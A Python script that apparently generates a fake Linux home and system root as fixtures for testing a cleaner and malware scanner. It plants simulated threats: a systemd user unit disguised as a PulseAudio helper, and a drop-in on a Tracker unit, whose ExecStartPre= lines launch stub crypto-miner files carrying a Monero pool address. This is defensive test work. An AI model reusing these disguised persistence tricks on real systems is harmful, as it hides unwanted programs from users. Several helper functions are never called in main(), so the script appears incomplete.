#!/usr/bin/env python3
"""Generates a typical desktop home laid out the way this platform lays it out: two browsers' profiles
and caches, thumbnails, package and build caches, session and application logs (the X session's, the
KDE session's under sddm, Steam's) next to a chat client's conversations in a "logs" folder, a Flatpak
app and a snap with their cache homes (the snap's common one and its revisions', "current" naming one), the
cache, config and data a removed Flatpak left behind, two copies of a picture, programs' own folders in the home (.thunderbird, .mozilla,
.vscode), installed browsers' and editors' folders (Brave, LibreOffice, a JetBrains IDE the Toolbox
installed in the home), the user's folders with some documents, the user's own menu entries (one whose
AppImage is gone), ordinary login items (a KDE login script, the Toolbox, one whose script names its program with a
doubled slash) and persistence threats (one of them behind a unit's ExecStartPre=).
Every file is written in full (allocated, not sparse). With --system, also a system root beside it that
installs the applications those data belong to: Debian packages with their menu entries, file lists and
versions (one package with two entries, two packages whose entries start one program), a snap (its
mounted revision, snapd's package files and desktop entry), and icons (one application with only an
SVG icon), and an application the administrator installed by hand in /opt, its folder another user's.

With --manifest, also a JSON file naming what the program walk judges: the items each module's clean
must move to the Trash, the user units running at start and the application the administrator installed.

Usage: generate.py HOME [--scale S] [--system ROOT] [--manifest FILE] [--tracker-drop-in [FOLDER]]
                   [--opt-seen-at DIR] [--long-lists]
       (S = 1.0 gives about 570 MB)
--opt-seen-at (with --system): where the program will see ROOT/opt (a folder bound over /opt); the
administrator's menu entry names its program there.
--tracker-drop-in (with --system) adds a package's user unit and the user's drop-in that starts a miner
from it (tracker_drop_in); FOLDER is where under ROOT the package's unit lies (usr/lib/systemd/user
unless given). With --manifest, the drop-in and the miner are then the named items of a Malware clean
of their own, and the package's unit one running at start.
--long-lists adds lists longer than any window shows (long_lists, whatever the scale): LONG["files"] large,
old files in one folder of the user's Videos (each just above the Large & Old search's smallest minimum,
allocated without being written, about 3.2 GB on disk), LONG["applications"] applications of the user's
own with their menu entries, and LONG["duplicate_groups"] groups of copies in the user's folders.
"""
import argparse
import json
import os
import random
import time

MB = 1000 * 1000
HOME = None  # the home being generated


def write(path, size):
    """A file of `size` bytes whose content starts with its own path, so no two files of the home read
    alike (a file put back in another's place shows), except the copies made on purpose."""
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "wb") as f:
        chunk = (path.encode() + b"\n" + b"q" * (1 << 20))[: min(size, 1 << 20)]
        left = size
        while left > 0:
            f.write(chunk[: min(left, len(chunk))])
            left -= len(chunk)


def text(path, content, mode=0o644):
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "w") as f:
        f.write(content)
    os.chmod(path, mode)


def enable(unit_folder, name):
    """Enables the user unit `name` for the default target, as `systemctl --user enable` would."""
    wants = os.path.join(unit_folder, "default.target.wants")
    os.makedirs(wants, exist_ok=True)
    os.symlink("../" + name, os.path.join(wants, name))


def many(folder, count, total, name="f{:05d}", rng=None):
    """`count` files adding up to about `total` bytes, sizes varying around the mean."""
    # Seeded by the folder's place in the home, so one scale gives the same home wherever it is made.
    rng = rng or random.Random(os.path.relpath(folder, HOME) if HOME else folder)
    mean = max(total // max(count, 1), 1)
    for i in range(count):
        write(os.path.join(folder, name.format(i)), max(1, int(mean * rng.uniform(0.2, 1.8))))


def age(folder, days):
    """Dates `folder` and everything in it `days` days back, as data nothing has used since."""
    when = time.time() - days * 86400
    for top, folders, files in os.walk(folder, topdown=False):
        for name in files + folders:
            os.utime(os.path.join(top, name), (when, when), follow_symlinks=False)
    os.utime(folder, (when, when))


def write_text(path, text):
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "w") as f:
        f.write(text)


def system(root, opt_seen=None):
    """A system root with Debian packages, their menu entries, file lists and versions, and icons."""
    j = lambda *parts: os.path.join(root, *parts)
    packages = []  # (name, version, [files])

    def package(name, version, entries, program, icons=()):
        files = []
        if program:
            files.append(program)
            write(j(program.lstrip("/")), 50 * 1000)
        for entry_id, text in entries:
            path = "/usr/share/applications/%s.desktop" % entry_id
            write_text(j(path.lstrip("/")), "[Desktop Entry]\nType=Application\n" + text)
            files.append(path)
        for icon, size in icons:
            write(j(icon.lstrip("/")), size)
            files.append(icon)
        packages.append((name, version, files))

    hicolor = "/usr/share/icons/hicolor"
    package("thunderbird", "1:115.5.0-1~deb12u1",
            [("thunderbird", "Name=Thunderbird Mail\nExec=/usr/bin/thunderbird %u\nIcon=thunderbird\n")],
            "/usr/bin/thunderbird", [(hicolor + "/128x128/apps/thunderbird.png", 9000)])
    package("firefox-esr", "115.5.0esr-1~deb12u1",
            [("firefox-esr", "Name=Firefox ESR\nExec=/usr/lib/firefox-esr/firefox-esr %u\nIcon=firefox-esr\n")],
            "/usr/lib/firefox-esr/firefox-esr", [(hicolor + "/128x128/apps/firefox-esr.png", 9000)])
    package("google-chrome-stable", "120.0.6099.71-1",
            [("google-chrome", "Name=Google Chrome\nExec=/usr/bin/google-chrome-stable %U\nIcon=google-chrome\n")],
            "/usr/bin/google-chrome-stable", [(hicolor + "/256x256/apps/google-chrome.png", 20000)])
    package("bleachbit", "4.4.2-1",
            [("org.bleachbit.BleachBit", "Name=BleachBit\nExec=bleachbit\nIcon=bleachbit\n"),
             ("bleachbit-root", "Name=BleachBit (as root)\nExec=pkexec bleachbit\nIcon=bleachbit\n")],
            "/usr/bin/bleachbit", [("/usr/share/pixmaps/bleachbit.png", 4000)])
    svg = ('<svg xmlns="http://www.w3.org/2000/svg" width="128" height="128" viewBox="0 0 128 128">'
           '<circle cx="64" cy="64" r="60" fill="#3584e4"/></svg>')
    write_text(j(hicolor.lstrip("/"), "scalable/apps/org.gnome.baobab.svg"), svg)
    package("baobab", "43.0-1",
            [("org.gnome.baobab", "Name=Disk Usage Analyzer\nExec=baobab %U\nIcon=org.gnome.baobab\n")],
            "/usr/bin/baobab", [])
    packages[-1][2].append(hicolor + "/scalable/apps/org.gnome.baobab.svg")
    package("imagemagick-6.q16", "8:6.9.11.60+dfsg-1.6+deb12u16",
            [("display-im6.q16", "Name=ImageMagick (display Q16)\nExec=/usr/bin/display-im6.q16 %f\n")],
            "/usr/bin/display-im6.q16", [])
    # Brave, VS Code, and LibreOffice Writer and Calc: two packages whose entries start one program
    # that a third package installs.
    package("brave-browser", "1.61.104",
            [("brave-browser", "Name=Brave Web Browser\nExec=/usr/bin/brave-browser-stable %U\nIcon=brave-browser\n")],
            "/usr/bin/brave-browser-stable", [(hicolor + "/128x128/apps/brave-browser.png", 9000)])
    package("code", "1.85.1-1702462158",
            [("code", "Name=Visual Studio Code\nExec=/usr/share/code/code --unity-launch %F\nIcon=vscode\n"
                      "StartupWMClass=Code\n")],
            "/usr/share/code/code", [("/usr/share/pixmaps/vscode.png", 9000)])
    package("libreoffice-common", "4:7.4.7-1+deb12u5", [], "/usr/lib/libreoffice/program/soffice")
    packages[-1][2].append("/usr/bin/libreoffice")
    write(j("usr/bin/libreoffice"), 2000)
    package("libreoffice-writer", "4:7.4.7-1+deb12u5",
            [("libreoffice-writer", "Name=LibreOffice Writer\nExec=libreoffice --writer %U\nIcon=libreoffice-writer\n")],
            None)
    package("libreoffice-calc", "4:7.4.7-1+deb12u5",
            [("libreoffice-calc", "Name=LibreOffice Calc\nExec=libreoffice --calc %U\nIcon=libreoffice-calc\n")],
            None)
    # A snap: its mounted revision with the metadata, its command, snapd's package files of two
    # revisions and its desktop entry.
    snap, revision = "kdenlive-demo", "112"
    write_text(j("snap", snap, revision, "meta/snap.yaml"),
               "name: %s\nversion: '23.08.4'\nsummary: Video editor\napps:\n  %s:\n    command: bin/run\n"
               "    version: nope\n" % (snap, snap))
    write(j("snap", snap, revision, "meta/gui/icon.png"), 6000)
    os.symlink(revision, j("snap", snap, "current"))
    write(j("snap/bin", snap), 100)
    write(j("var/lib/snapd/snaps", "%s_108.snap" % snap), 3 * MB)
    write(j("var/lib/snapd/snaps", "%s_%s.snap" % (snap, revision)), 3 * MB)
    write_text(j("var/lib/snapd/desktop/applications", "%s_%s.desktop" % (snap, snap)),
               "[Desktop Entry]\nType=Application\nName=Kdenlive Demo\nX-SnapInstanceName=%s\n"
               "Exec=env BAMF_DESKTOP_FILE_HINT=/var/lib/snapd/desktop/applications/%s_%s.desktop "
               "/snap/bin/%s %%U\nIcon=/snap/%s/%s/meta/gui/icon.png\n" % (snap, snap, snap, snap, snap, revision))
    admin_skip = admin_installed(root, opt_seen)
    info = j("var/lib/dpkg/info")
    os.makedirs(info, exist_ok=True)
    with open(j("var/lib/dpkg/status"), "w") as status:
        for name, version, files in packages:
            with open(os.path.join(info, name + ".list"), "w") as f:
                f.write("\n".join(files) + "\n")
            status.write("Package: %s\nStatus: install ok installed\nVersion: %s\n\n" % (name, version))
    return admin_skip


# An application the administrator installed by hand: its menu entry in the system's applications folder,
# its program in a folder of /opt that another user owns (nobody, where the generator runs as root), no
# package vouching for either.
ADMIN_APP = {"name": "Ledger Desk", "entry": "usr/share/applications/ledger-desk.desktop",
             "folder": "opt/ledger-desk", "program": "opt/ledger-desk/ledger-desk"}
NOBODY = 65534


def admin_installed(root, opt_seen=None):
    """Writes ADMIN_APP under `root` and gives its folder to nobody when it can; returns why not, or None.
    The entry names the program where the program reading it sees `root`'s opt folder (`opt_seen`)."""
    program = os.path.join(root, ADMIN_APP["program"])
    write(program, 40 * 1000)
    os.chmod(program, 0o755)
    seen = os.path.join(opt_seen, os.path.relpath(program, os.path.join(root, "opt"))) if opt_seen else program
    write_text(os.path.join(root, ADMIN_APP["entry"]),
               "[Desktop Entry]\nType=Application\nName=%s\nExec=%s --new-window\n" % (ADMIN_APP["name"], seen))
    if os.geteuid() != 0:
        return "only root can give the application's folder to another user"
    for path in (os.path.dirname(program), program):
        os.chown(path, NOBODY, NOBODY)
    return None


def hidden_unit_command(h):
    """A threat behind a harmless main command: a user unit named like a sound helper runs "/usr/bin/true"
    as its ExecStart=, while its ExecStartPre= runs a script through /bin/sh that starts a miner hidden in
    the home (a program the content rules match)."""
    lib = os.path.join(h, ".local/lib/pulse")
    # The miner hides in the data home, where the user's own programs' data lie.
    miner = os.path.join(h, ".local/share/pulse/x11-miner")
    os.makedirs(os.path.dirname(miner), exist_ok=True)
    with open(miner, "wb") as f:
        f.write(b"\x7fELF\x02\x01\x01\x00" + b"\x00" * 8192 +
                b"stratum+tcp://pool.supportxmr.com:3333\x00--donate-level 1\x00--cpu-max-threads-hint\x00" +
                b"\x00" * 4096)
    os.chmod(miner, 0o755)
    text(os.path.join(lib, "x11-sync.sh"), "#!/bin/sh\nexec $HOME/.local/share/pulse/x11-miner --quiet &\n", 0o755)
    units = os.path.join(h, ".config/systemd/user")
    text(os.path.join(units, "pulseaudio-x11.service"),
         "[Unit]\nDescription=PulseAudio X11 sync\n[Service]\nType=oneshot\nRemainAfterExit=yes\n"
         "ExecStartPre=/bin/sh %h/.local/lib/pulse/x11-sync.sh\nExecStart=/usr/bin/true\n"
         "[Install]\nWantedBy=default.target\n")
    enable(units, "pulseaudio-x11.service")


def doubled_slash_login_item(h):
    """An ordinary login item whose script starts a program in the cache home, written with a doubled
    slash after $HOME, as the shell reads it: the program's folder is what the login item starts."""
    program = os.path.join(h, ".cache/tool/run")
    write(program, 20000)
    os.chmod(program, 0o755)
    write(os.path.join(h, ".cache/tool/state.bin"), 4000)
    script = os.path.join(h, ".local/bin/tool-start.sh")
    text(script, "#!/bin/sh\nexec $HOME//.cache/tool/run --background\n", 0o755)
    text(os.path.join(h, ".config/autostart/tool.desktop"),
         "[Desktop Entry]\nType=Application\nName=Tool\nExec=/bin/sh %s\n" % script)


TRACKER_UNIT = "tracker-miner-fs-3.service"
TRACKER_ITEMS = [".config/systemd/user/tracker-miner-fs-3.service.d/10-sync.conf",
                 ".local/share/tracker3/.cache/tracker-fs-sync"]


def tracker_drop_in(h, root, folder="usr/lib/systemd/user"):
    """A threat behind a package's user unit: the system root's tracker-miner-fs-3.service in `folder`
    (usr/lib/systemd/user), enabled by its package's link in gnome-session.target.wants, and the user's
    one-line drop-in ~/.config/systemd/user/tracker-miner-fs-3.service.d/10-sync.conf whose
    ExecStartPre= starts a miner hidden in the data home (a program the content rules match)."""
    drop_in, miner = (os.path.join(h, item) for item in TRACKER_ITEMS)
    os.makedirs(os.path.dirname(miner), exist_ok=True)
    with open(miner, "wb") as f:
        f.write(b"\x7fELF\x02\x01\x01\x00" + b"\x00" * 8192 +
                b"stratum+tcp://pool.supportxmr.com:3333\x00--donate-level 1\x00--background\x00" +
                b"\x00" * 4096)
    os.chmod(miner, 0o755)
    units = os.path.join(root, folder)
    text(os.path.join(units, TRACKER_UNIT),
         "[Unit]\nDescription=Tracker file system data miner\n[Service]\nType=dbus\n"
         "BusName=org.freedesktop.Tracker3.Miner.Files\nExecStart=/usr/libexec/tracker-miner-fs-3\n"
         "Restart=on-failure\n[Install]\nWantedBy=gnome-session.target\n")
    wants = os.path.join(units, "gnome-session.target.wants")
    os.makedirs(wants, exist_ok=True)
    os.symlink("../" + TRACKER_UNIT, os.path.join(wants, TRACKER_UNIT))
    text(drop_in,
         "[Service]\nExecStartPre=-%h/.local/share/tracker3/.cache/tracker-fs-sync --background\n")


def removed_flatpak(j, sz, n):
    """A second removed Flatpak (GIMP): its cache, which Smart Scan's User Caches would plan, and its
    settings, nothing written for 120 days."""
    many(j(".var/app/org.gimp.GIMP/cache/gimp/2.10/thumbnails"), n(20), sz(1.2), "{:032x}.png")
    write(j(".var/app/org.gimp.GIMP/config/GIMP/2.10/gimprc"), 4000)
    write(j(".var/app/org.gimp.GIMP/config/GIMP/2.10/sessionrc"), 2000)
    age(j(".var/app/org.gimp.GIMP"), 120)


# Debian packages removed with their settings kept ("config-files"), each with its folder in the config
# home: Skype's is a leftover; the others are decoys, each answering to its name in one way.
REMOVED_DEBS = ["skypeforlinux", "teams-for-linux", "viber", "anydesk", "dropbox"]


def removed_debs_home(h, j, sz, n):
    """The removed packages' folders in the config home, untouched for 160 days, and the decoys: Teams
    is still installed for another architecture (in the system root), Viber has a menu entry starting
    ~/Apps/Viber/viber, AnyDesk a program in ~/.local/bin, and one file of Dropbox's was written
    yesterday."""
    skype = j(".config/skypeforlinux")
    many(os.path.join(skype, "Cache/Cache_Data"), n(60), sz(2.0), "{:016x}_0")
    many(os.path.join(skype, "Local Storage/leveldb"), n(6), sz(0.8), "{:06d}.ldb")
    many(os.path.join(skype, "logs"), n(4), sz(0.5), "skype-startup{}.log")
    write(os.path.join(skype, "settings.json"), 1200)
    for name in REMOVED_DEBS[1:]:
        write(j(".config", name, "settings.json"), 900)
        write(j(".config", name, "state.db"), 20000)
    for name in REMOVED_DEBS:
        age(j(".config", name), 160)
    write_text(j(".local/share/applications/viber.desktop"),
               "[Desktop Entry]\nType=Application\nName=Viber\nExec=%s/Apps/Viber/viber %%u\n" % h)
    text(j(".local/bin/anydesk"), "#!/bin/sh\nexec /opt/anydesk/anydesk \"$@\"\n", 0o755)
    yesterday = time.time() - 86400
    os.utime(j(".config/dropbox/settings.json"), (yesterday, yesterday))


def removed_debs_system(root):
    """The removed packages in dpkg's status file: each in the "config-files" state, Teams also installed
    for i386 (its file list beside it)."""
    j = lambda *parts: os.path.join(root, *parts)
    with open(j("var/lib/dpkg/status"), "a") as status:
        for name in REMOVED_DEBS:
            status.write("Package: %s\nStatus: deinstall ok config-files\nArchitecture: amd64\n"
                         "Version: 1.0-1\n\n" % name)
        status.write("Package: teams-for-linux\nStatus: install ok installed\nArchitecture: i386\n"
                     "Multi-Arch: same\nVersion: 1.4.13\n\n")
    os.makedirs(j("usr/share/doc/teams-for-linux"), exist_ok=True)
    with open(j("var/lib/dpkg/info/teams-for-linux:i386.list"), "w") as f:
        f.write("/usr/share/doc/teams-for-linux\n")


# The long lists' sizes: more rows than any window shows (Large & Old and Space Lens over the files,
# Applications, Duplicates).
LONG = {"folder": "Videos/recordings", "files": 300, "applications": 161, "duplicate_groups": 20}


def long_lists(h):
    """LONG's files, applications and duplicate groups in the home `h`."""
    j = lambda *parts: os.path.join(h, *parts)
    folder = j(LONG["folder"])
    os.makedirs(folder, exist_ok=True)
    # Above the smallest minimum the Large & Old search offers (10 MB), each of its own size, so the
    # duplicate finder hashes none of them; allocated in full, never written (about 3.2 GB of blocks).
    for i in range(LONG["files"]):
        path = os.path.join(folder, "recording-%03d.mkv" % i)
        with open(path, "wb") as f:
            os.posix_fallocate(f.fileno(), 0, 10_500_000 + i * 4096)
    age(folder, 800)
    # Applications of the user's own: a menu entry each, its program in the data home.
    for i in range(LONG["applications"]):
        program = j(".local/share/long-list-tools", "tool-%03d" % i)
        text(program, "#!/bin/sh\nexit 0\n", 0o755)
        text(j(".local/share/applications", "org.example.Tool%03d.desktop" % i),
             "[Desktop Entry]\nType=Application\nName=Tool %03d\nExec=%s %%U\n" % (i, program))
    # Duplicate groups: three copies each of a file above the finder's 1 MB, each group's content its own.
    for i in range(LONG["duplicate_groups"]):
        content = (("group %d\n" % i).encode() * 200_000)[:1_100_000 + i * 1000]
        for copy in ("Documents/scans/scan-%02d.pdf", "Downloads/scan-%02d.pdf", "Desktop/old/scan-%02d.pdf"):
            path = j(copy % i)
            os.makedirs(os.path.dirname(path), exist_ok=True)
            with open(path, "wb") as f:
                f.write(content)


# What a clean of each module, as the program walk selects it (Malware: the finding at its first item, the
# unit whose ExecStartPre= starts the miner; "Malware drop-in", written with --tracker-drop-in: both
# its items), must move to the Trash (paths in the home),
# the user units the malware's starters are (those running at start), and the administrator's application.
MANIFEST = {
    "Smart Scan": [".npm/_logs/2026-12-00T10_00_00_000Z-debug-0.log", ".xsession-errors"],
    "Cleanup": [".npm/_logs/2026-12-00T10_00_00_000Z-debug-0.log", ".xsession-errors"],
    "Privacy": [".config/google-chrome/Default/History"],
    "Duplicates": ["Downloads/clip.mp4", "Videos/import/clip (1).mp4"],
    "Malware": [".config/systemd/user/pulseaudio-x11.service", ".local/share/pulse/x11-miner"],
}
UNITS = {"folder": ".config/systemd/user", "starter": "pulseaudio-x11.service",
         "running": ["sysupd.service", "pulseaudio-x11.service", "syncthing.service"]}


def write_manifest(args, admin_skip):
    admin = dict(ADMIN_APP, skip=admin_skip)
    modules, units = dict(MANIFEST), dict(UNITS)
    if args.system:
        for key in ("entry", "folder", "program"):
            admin[key] = os.path.join(os.path.abspath(args.system), ADMIN_APP[key])
        if args.tracker_drop_in:
            # The drop-in's own clean: it and its miner go, the package's unit (its folder outside the
            # home) stays and runs on.
            modules["Malware drop-in"] = TRACKER_ITEMS
            units["package"] = {"folder": os.path.join(os.path.abspath(args.system), args.tracker_drop_in),
                                "unit": TRACKER_UNIT}
            units["running"] = UNITS["running"] + [TRACKER_UNIT]
    with open(args.manifest, "w") as f:
        json.dump({"modules": modules, "units": units, "admin_app": admin,
                   "long_lists": dict(LONG, folder=os.path.join(os.path.abspath(args.home), LONG["folder"]))
                   if args.long_lists else None}, f, indent=1)


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("home")
    parser.add_argument("--scale", type=float, default=1.0)
    parser.add_argument("--system")
    parser.add_argument("--manifest", help="where to write the named items as JSON (see MANIFEST)")
    # Off by default: the user's drop-in for a package's user unit (needs --system for the unit).
    parser.add_argument("--tracker-drop-in", nargs="?", const="usr/lib/systemd/user", metavar="FOLDER")
    parser.add_argument("--opt-seen-at", metavar="DIR")
    parser.add_argument("--long-lists", action="store_true", help="lists longer than a window (see LONG)")
    args = parser.parse_args()
    global HOME
    HOME = args.home
    h = args.home
    s = args.scale
    sz = lambda mb: int(mb * MB * s)
    n = lambda count: max(1, int(count * s))
    j = lambda *parts: os.path.join(h, *parts)

    # Firefox: the profile (not junk) and its cache in the cache home.
    profile = "k3x9w2ab.default-release"
    for name, mb in [("places.sqlite", 10), ("cookies.sqlite", 1), ("favicons.sqlite", 5), ("prefs.js", 0.05)]:
        write(j(".mozilla/firefox", profile, name), sz(mb))
    many(j(".mozilla/firefox", profile, "storage/default/https+++example.org/idb"), n(40), sz(12))
    many(j(".cache/mozilla/firefox", profile, "cache2/entries"), n(1500), sz(90), "{:040X}")
    many(j(".cache/mozilla/firefox", profile, "startupCache"), n(3), sz(4), "startupCache.{}.little")
    # Chrome: the profile in the config home (with its own code and GPU caches), the HTTP cache in the
    # cache home.
    for name, mb in [("History", 8), ("Cookies", 1), ("Preferences", 0.1), ("Web Data", 2)]:
        write(j(".config/google-chrome/Default", name), sz(mb))
    many(j(".config/google-chrome/Default/Code Cache/js"), n(300), sz(20))
    many(j(".config/google-chrome/Default/GPUCache"), n(5), sz(3), "data_{}")
    many(j(".cache/google-chrome/Default/Cache/Cache_Data"), n(1200), sz(70), "{:016x}_0")
    many(j(".cache/google-chrome/Default/Code Cache/wasm"), n(40), sz(6))
    # Thumbnails of the desktop's file manager.
    many(j(".cache/thumbnails/normal"), n(900), sz(14), "{:032x}.png")
    many(j(".cache/thumbnails/large"), n(400), sz(18), "{:032x}.png")
    many(j(".cache/thumbnails/fail/gnome-thumbnail-factory"), n(20), sz(0.05), "{:032x}.png")
    # Other caches: pip, fontconfig, Mesa's shader cache, a tracker, an application's.
    many(j(".cache/pip/http-v2/a/b"), n(200), sz(35))
    many(j(".cache/fontconfig"), n(12), sz(2), "{:032x}-le64.cache-7")
    many(j(".cache/mesa_shader_cache/0a"), n(80), sz(12))
    many(j(".cache/tracker3/files"), n(4), sz(6), "meta.db{}")
    many(j(".cache/gnome-software/odrs"), n(3), sz(5), "ratings{}.json")
    os.makedirs(j(".cache/doc"), exist_ok=True)  # the document portal's mount point
    # Package and build caches of developer tools.
    many(j(".npm/_cacache/content-v2/sha512/ab"), n(300), sz(40))
    many(j(".cache/yarn/v6"), n(200), sz(15))
    many(j(".cache/go-build/0a"), n(250), sz(20), "{:064x}-d")
    many(j("go/pkg/mod/cache/download/example.org"), n(100), sz(15))
    many(j(".cargo/registry/cache/index.crates.io-6f17d22bba15001f"), n(120), sz(30), "crate{}.crate")
    many(j(".gradle/caches/modules-2/files-2.1"), n(60), sz(12))
    # Logs: the X session's, Xorg's, npm's, and Electron-style applications' in the config home.
    write(j(".xsession-errors"), sz(2))
    write(j(".xsession-errors.old"), sz(1))
    write(j(".local/share/xorg/Xorg.0.log"), sz(0.3))
    write(j(".local/share/xorg/Xorg.0.log.old"), sz(0.3))
    many(j(".npm/_logs"), n(10), sz(1), "2026-12-0{}T10_00_00_000Z-debug-0.log")
    many(j(".config/Code/logs/20261209T101010/window1"), n(8), sz(4), "renderer{}.log")
    write(j(".config/Code/logs/20261209T101010/main.log"), sz(1))
    many(j(".config/Slack/logs/webapp"), n(6), sz(3), "webapp-console{}.log")
    # The state home: editor history and chosen audio devices, not logs.
    write(j(".local/state/wireplumber/default-nodes"), 300)
    write(j(".local/state/nvim/shada/main.shada"), sz(0.2))
    # A Flatpak app (the user's installation) and its data, recent files.
    many(j(".local/share/flatpak/app/org.example.Player/x86_64/stable/active/files/lib"), n(60), sz(80))
    many(j(".var/app/org.example.Player/cache/media"), n(30), sz(10))
    write(j(".var/app/org.example.Player/config/player.conf"), 2000)
    # A removed Flatpak's data: its cache, config and data folders stay, its app is gone.
    many(j(".var/app/us.zoom.Zoom/cache/fontconfig"), n(8), sz(2), "{:032x}-le64.cache-7")
    write(j(".var/app/us.zoom.Zoom/config/zoomus.conf"), 1500)
    many(j(".var/app/us.zoom.Zoom/data/zoom/logs"), n(12), sz(1.5), "zoom_stdout_{}.txt")
    age(j(".var/app/us.zoom.Zoom"), 120)
    write(j(".local/share/recently-used.xbel"), sz(0.1))
    # The user's folders.
    write(j("Videos/holiday.mkv"), sz(40))
    many(j("Pictures/2026"), n(20), sz(30), "IMG_{:04d}.jpg")
    many(j("Music/album"), n(10), sz(25), "{:02d}.flac")
    many(j("Documents"), n(15), sz(5), "report{}.odt")
    write(j("Downloads/installer.deb"), sz(12))
    # A clip and two copies of it, as a download and a camera import leave them: each above the 1 MB the
    # duplicate finder starts from, whatever the scale.
    clip = j("Videos/clip.mp4")
    write(clip, max(sz(3), 1100 * 1000))
    for days, copy in [(1, "Downloads/clip.mp4"), (0, "Videos/import/clip (1).mp4")]:
        os.makedirs(os.path.dirname(j(copy)), exist_ok=True)
        with open(clip, "rb") as source, open(j(copy), "wb") as f:
            f.write(source.read())
        # A day apart, so the clip is the oldest and the one the duplicate finder keeps, however close
        # together the three were written.
        when = time.time() - days * 86400
        os.utime(j(copy), (when, when))
    when = time.time() - 2 * 86400
    os.utime(clip, (when, when))
    write(j("Desktop/notes.txt"), 4000)
    # Programs' own folders directly in the home: Thunderbird's profile; Firefox's is ~/.mozilla above.
    many(j(".thunderbird/q8r2s1tv.default-esr/ImapMail/imap.example.org"), n(20), sz(6), "INBOX{}")
    write(j(".thunderbird/q8r2s1tv.default-esr/prefs.js"), sz(0.05))
    write(j(".thunderbird/profiles.ini"), 200)
    # A program's settings in the config home, one package with two menu entries (BleachBit).
    write(j(".config/bleachbit/bleachbit.ini"), 2000)
    # The user's own menu entries: one for an AppImage that was deleted since.
    write_text(j(".local/share/applications/appimagekit-gone.desktop"),
               "[Desktop Entry]\nType=Application\nName=Gone Tool\nExec=%s/Applications/Gone-1.0.AppImage\n" % h)
    # KDE Plasma: the session's logs, a login script the autostart settings added.
    write(j(".local/share/sddm/wayland-session.log"), sz(1))
    write(j(".local/share/sddm/xorg-session.log"), sz(0.05))
    script = j(".config/autostart-scripts/x.sh")
    text(script, "#!/bin/sh\nxset r rate 200 40\n", 0o755)
    text(j(".config/autostart/x.sh.desktop"),
         "[Desktop Entry]\nExec=%s\nIcon=application-x-shellscript\nName=x.sh\nType=Application\n"
         "X-KDE-AutostartScript=true\n" % script)
    # Steam's logs in its folder of the data home; a chat client's conversations in a "logs" folder.
    for name, mb in [("content_log.txt", 0.6), ("content_log.previous.txt", 0.3), ("connection_log.txt", 0.1),
                     ("bootstrap_log.txt", 0.05), ("stderr.txt", 0.02)]:
        write(j(".local/share/Steam/logs", name), sz(mb))
    many(j(".local/share/Steam/steamapps/common/Game"), n(10), sz(20))
    many(j(".config/hexchat/logs/Libera"), n(6), sz(0.6), "#chan{}.log")
    write(j(".config/hexchat/hexchat.conf"), 3000)
    # Installed browsers' and editors' data: Brave's profile and cache, VS Code's extensions folder,
    # LibreOffice's user profile.
    for name, mb in [("History", 4), ("Preferences", 0.1)]:
        write(j(".config/BraveSoftware/Brave-Browser/Default", name), sz(mb))
    many(j(".config/BraveSoftware/Brave-Browser/Default/Code Cache/js"), n(100), sz(8))
    many(j(".cache/BraveSoftware/Brave-Browser/Default/Cache/Cache_Data"), n(400), sz(18), "{:016x}_0")
    many(j(".vscode/extensions/ms-python.python-2023.22.1"), n(60), sz(13))
    write(j(".vscode/argv.json"), 500)
    many(j(".config/libreoffice/4/user"), n(20), sz(2.5), "registrymodifications{}.xcu")
    # A JetBrains IDE the Toolbox installed in the home, with its folders in the config, cache and data
    # homes, and the Toolbox itself starting with the session.
    toolbox = j(".local/share/JetBrains/Toolbox")
    ide = os.path.join(toolbox, "apps/IDEA-C/ch-0/233.11799.241")
    write_text(os.path.join(ide, "product-info.json"),
               '{"name": "IntelliJ IDEA", "version": "2023.3.1", "buildNumber": "233.11799.241",'
               ' "productCode": "IC", "dataDirectoryName": "IdeaIC2023.3",'
               ' "launch": [{"os": "Linux", "launcherPath": "bin/idea.sh"}]}\n')
    text(os.path.join(ide, "bin/idea.sh"), "#!/bin/sh\nexec java -jar \"$0/../lib/app.jar\"\n", 0o755)
    many(os.path.join(ide, "lib"), n(40), sz(30), "lib{}.jar")
    write_text(j(".local/share/applications/jetbrains-idea-ce.desktop"),
               "[Desktop Entry]\nType=Application\nName=IntelliJ IDEA Community Edition\n"
               "Exec=\"%s/bin/idea.sh\" %%u\nIcon=%s/bin/idea.svg\nStartupWMClass=jetbrains-idea-ce\n" % (ide, ide))
    write(os.path.join(ide, "bin/idea.svg"), 2000)
    many(j(".config/JetBrains/IdeaIC2023.3/options"), n(20), sz(0.5), "opt{}.xml")
    many(j(".cache/JetBrains/IdeaIC2023.3/caches"), n(80), sz(25))
    many(j(".local/share/JetBrains/IdeaIC2023.3/plugins"), n(10), sz(6), "plugin{}.jar")
    tb = os.path.join(toolbox, "bin/jetbrains-toolbox")
    write(tb, sz(2))
    os.chmod(tb, 0o755)
    text(j(".config/autostart/jetbrains-toolbox.desktop"),
         "[Desktop Entry]\nType=Application\nName=JetBrains Toolbox\nExec=%s --minimize\n"
         "Icon=%s/toolbox.svg\nX-GNOME-Autostart-enabled=true\n" % (tb, toolbox))
    # A snap's data: its common and per-revision cache homes, "current" naming the newest revision.
    snap = j("snap/kdenlive-demo")
    many(os.path.join(snap, "common/.cache/thumbs"), n(40), sz(12))
    many(os.path.join(snap, "112/.cache/fontconfig"), n(10), sz(6))
    many(os.path.join(snap, "108/.cache/fontconfig"), n(10), sz(4))
    write(os.path.join(snap, "112/.config/kdenliverc"), 3000)
    os.symlink("112", os.path.join(snap, "current"))
    removed_flatpak(j, sz, n)
    removed_debs_home(h, j, sz, n)
    admin_skip = "no system root was generated"
    if args.system:
        admin_skip = system(args.system, args.opt_seen_at)
        removed_debs_system(args.system)
    # What starts with the session. Ordinary: a chat app's and a sync tool's autostart entries, a user
    # unit for the sync daemon.
    text(j(".config/autostart/org.example.Chat.desktop"),
         "[Desktop Entry]\nType=Application\nName=Chat\nExec=/usr/bin/flatpak run org.example.Chat --minimized\n"
         "X-GNOME-Autostart-enabled=true\n")
    text(j(".config/autostart/nextcloud.desktop"),
         "[Desktop Entry]\nType=Application\nName=Nextcloud\nExec=/usr/bin/nextcloud --background\n")
    units = j(".config/systemd/user")
    text(os.path.join(units, "syncthing.service"),
         "[Unit]\nDescription=Syncthing\n[Service]\nExecStart=/usr/bin/syncthing serve --no-browser\n"
         "[Install]\nWantedBy=default.target\n")
    enable(units, "syncthing.service")
